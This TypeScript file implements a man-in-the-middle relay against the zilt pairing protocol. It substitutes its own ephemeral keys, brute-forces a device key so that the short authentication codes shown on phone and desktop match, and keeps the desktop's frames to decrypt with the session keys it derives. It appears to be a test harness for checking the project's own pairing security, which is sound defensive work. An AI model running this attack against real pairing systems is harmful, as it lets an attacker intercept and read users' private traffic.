// A relay that attacks pairing, in front of the real zilt-relay. It answers
// the rendezvous mailbox itself with a separate view for each side: the phone
// gets a slave hello carrying the relay's own ephemeral key (or the genuine
// one), the desktop a master hello of the relay's, whose device key is
// searched until the desktop's comparison code equals the phone's. Every
// other request goes to the real relay unchanged, and the frames the desktop
// sends there are kept, for the relay to read with the keys it won.

import { execFile } from 'node:child_process';
import { createServer, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import type { AddressInfo } from 'node:net';
import { resolve } from 'node:path';
import { promisify } from 'node:util';
import {
  base64Decode,
  base64Encode,
  derivePairing,
  generateX25519SecretKey,
  sasFromTranscript,
  transcriptDigest,
  x25519PublicKey,
  type PairingHello,
} from '../../ui/src/protocol/core';

export const grinderBinary = resolve(__dirname, '../../build/zilt-sas-grinder');
/** About 16.8 million tries: the chance of no match within them is e^-16.8. */
export const GRIND_BUDGET = 2 ** 24;

type Frame = { seq: number; frame: string };
type Message = Record<string, unknown> & { t?: unknown; hello?: PairingHello };

interface EphemeralKey {
  secret: string;
  publicKey: string;
}

async function ephemeralKey(): Promise<EphemeralKey> {
  const secret = generateX25519SecretKey();
  const key = { secret: base64Encode(secret), publicKey: base64Encode(await x25519PublicKey(secret)) };
  secret.fill(0);
  return key;
}

const lp = (bytes: Uint8Array) => Buffer.concat([Buffer.from([bytes.length >> 8, bytes.length & 0xff]), bytes]);
const hex = (...parts: Uint8Array[]) => Buffer.concat(parts).toString('hex');

export interface AttackOutcome {
  /** The first-protocol code the phone shows for the hellos it was given. */
  phoneSas: string;
  /** Tries the search took. */
  tries: number;
  /** The first-protocol sessions the relay derived with the desktop and, when it substituted the slave hello, with the phone. */
  withDesktop: Awaited<ReturnType<typeof derivePairing>>;
  withPhone?: Awaited<ReturnType<typeof derivePairing>>;
}

export class AttackingRelay {
  url = '';
  /** Frames the desktop sent through to the real relay, by mailbox. */
  readonly forwarded: { mailboxId: string; frame: string }[] = [];
  outcome?: Promise<AttackOutcome>;
  private server?: Server;
  private rendezvous = '';
  private desktopKey = '';
  private seq = 0;
  private readonly desktopView: Frame[] = [];
  private readonly phoneView: Frame[] = [];
  private slaveHello?: Message;
  private givenToPhone?: Message;

  /** `substitute` "both" hands the phone a slave hello of the relay's; "master" passes the desktop's on. */
  constructor(
    private readonly upstream: string,
    private readonly substitute: 'both' | 'master',
  ) {}

  async start(): Promise<void> {
    this.server = createServer((req, res) => void this.handle(req, res));
    await new Promise<void>((ok) => this.server!.listen(0, '127.0.0.1', ok));
    this.url = `http://127.0.0.1:${(this.server.address() as AddressInfo).port}`;
  }

  stop(): Promise<void> {
    return new Promise((ok) => (this.server ? this.server.close(() => ok()) : ok()));
  }

  private async handle(req: IncomingMessage, res: ServerResponse): Promise<void> {
    const chunks: Buffer[] = [];
    for await (const c of req) chunks.push(c as Buffer);
    const body = Buffer.concat(chunks);
    let request: { mailboxId?: string; frame?: string; after?: number } = {};
    try {
      request = JSON.parse(body.toString('utf8'));
    } catch {
      // Not ours to read: passed on as it came.
    }
    const sender = String(req.headers['x-device-pubkey'] ?? '');
    if (req.url === '/relay/send' && !this.rendezvous && typeof request.frame === 'string' && this.parse(request.frame)?.t === 'slave-hello') {
      this.rendezvous = request.mailboxId ?? '';
      this.desktopKey = sender;
    }
    if (this.rendezvous && request.mailboxId === this.rendezvous) return this.answer(res, await this.rendezvousRequest(req.url ?? '', request, sender));
    if (req.url === '/relay/send' && sender === this.desktopKey && request.mailboxId && request.frame) {
      this.forwarded.push({ mailboxId: request.mailboxId, frame: request.frame });
    }
    const headers: Record<string, string> = {};
    for (const h of ['content-type', 'x-device-pubkey', 'x-timestamp', 'x-signature']) if (req.headers[h]) headers[h] = String(req.headers[h]);
    const upstream = await fetch(this.upstream + req.url, { method: req.method, headers, body });
    res.writeHead(upstream.status, { 'content-type': upstream.headers.get('content-type') ?? 'application/json' });
    res.end(Buffer.from(await upstream.arrayBuffer()));
  }

  private answer(res: ServerResponse, value: unknown) {
    res.writeHead(200, { 'content-type': 'application/json' });
    res.end(JSON.stringify(value));
  }

  private parse(text: string): Message | undefined {
    try {
      const v: unknown = JSON.parse(text);
      return v && typeof v === 'object' ? (v as Message) : undefined;
    } catch {
      return undefined;
    }
  }

  private post(view: Frame[], frame: string): number {
    view.push({ seq: ++this.seq, frame });
    return this.seq;
  }

  private async rendezvousRequest(path: string, request: { frame?: string; after?: number }, sender: string): Promise<unknown> {
    const fromDesktop = sender === this.desktopKey;
    if (path === '/relay/recv') {
      const frames = (fromDesktop ? this.desktopView : this.phoneView).filter((f) => f.seq > (request.after ?? 0));
      return { frames, cursor: frames.length ? frames[frames.length - 1]!.seq : (request.after ?? 0) };
    }
    if (path !== '/relay/send' || typeof request.frame !== 'string') return {};
    const message = this.parse(request.frame);
    if (fromDesktop) {
      const seq = this.post(this.desktopView, request.frame);
      if (message?.t === 'slave-hello') await this.handOverSlaveHello(message, request.frame);
      else this.post(this.phoneView, request.frame); // the reveal, passed on
      return { seq };
    }
    const seq = this.post(this.phoneView, request.frame);
    if (message?.t === 'master-hello' && !this.outcome) {
      this.outcome = this.answerDesktop(message);
      this.outcome.catch(() => undefined);
    }
    return { seq };
  }

  private phoneSideKey?: EphemeralKey;

  private async handOverSlaveHello(genuine: Message, text: string) {
    this.slaveHello = genuine;
    if (this.substitute === 'master') {
      this.givenToPhone = genuine;
      this.post(this.phoneView, text);
      return;
    }
    this.phoneSideKey = await ephemeralKey();
    this.givenToPhone = { ...genuine, hello: { devicePublicKey: genuine.hello!.devicePublicKey, ephemeralPublicKey: this.phoneSideKey.publicKey } };
    this.post(this.phoneView, JSON.stringify(this.givenToPhone));
  }

  /** Finds a master hello for the desktop whose code equals the phone's, and posts it. */
  private async answerDesktop(phoneHello: Message): Promise<AttackOutcome> {
    const slave = this.slaveHello!.hello!;
    const phoneSas = await sasFromTranscript(await transcriptDigest(this.givenToPhone!.hello!, phoneHello.hello!));
    const desktopSideKey = await ephemeralKey();
    const prefix = hex(lp(Buffer.from('zilt-pairing/1/sas')), lp(base64Decode(slave.devicePublicKey)), lp(base64Decode(slave.ephemeralPublicKey)));
    const suffix = hex(lp(base64Decode(desktopSideKey.publicKey)));
    const { stdout } = await promisify(execFile)(grinderBinary, ['zilt-pairing/1/sas', prefix, suffix, phoneSas, String(GRIND_BUDGET)]);
    const [deviceHex, tries] = stdout.trim().split(' ');
    const forDesktop: PairingHello = { devicePublicKey: Buffer.from(deviceHex!, 'hex').toString('base64'), ephemeralPublicKey: desktopSideKey.publicKey };
    // Shaped like the phone's own, protocol field included: the relay offers what the phone offered.
    this.post(this.desktopView, JSON.stringify({ ...phoneHello, hello: forDesktop }));
    const withDesktop = await derivePairing({ role: 'master', slaveHello: slave, masterHello: forDesktop, ephemeralPrivateKey: desktopSideKey.secret });
    const withPhone = this.phoneSideKey
      ? await derivePairing({ role: 'slave', slaveHello: this.givenToPhone!.hello!, masterHello: phoneHello.hello!, ephemeralPrivateKey: this.phoneSideKey.secret })
      : undefined;
    return { phoneSas, tries: Number(tries), withDesktop, withPhone };
  }
}
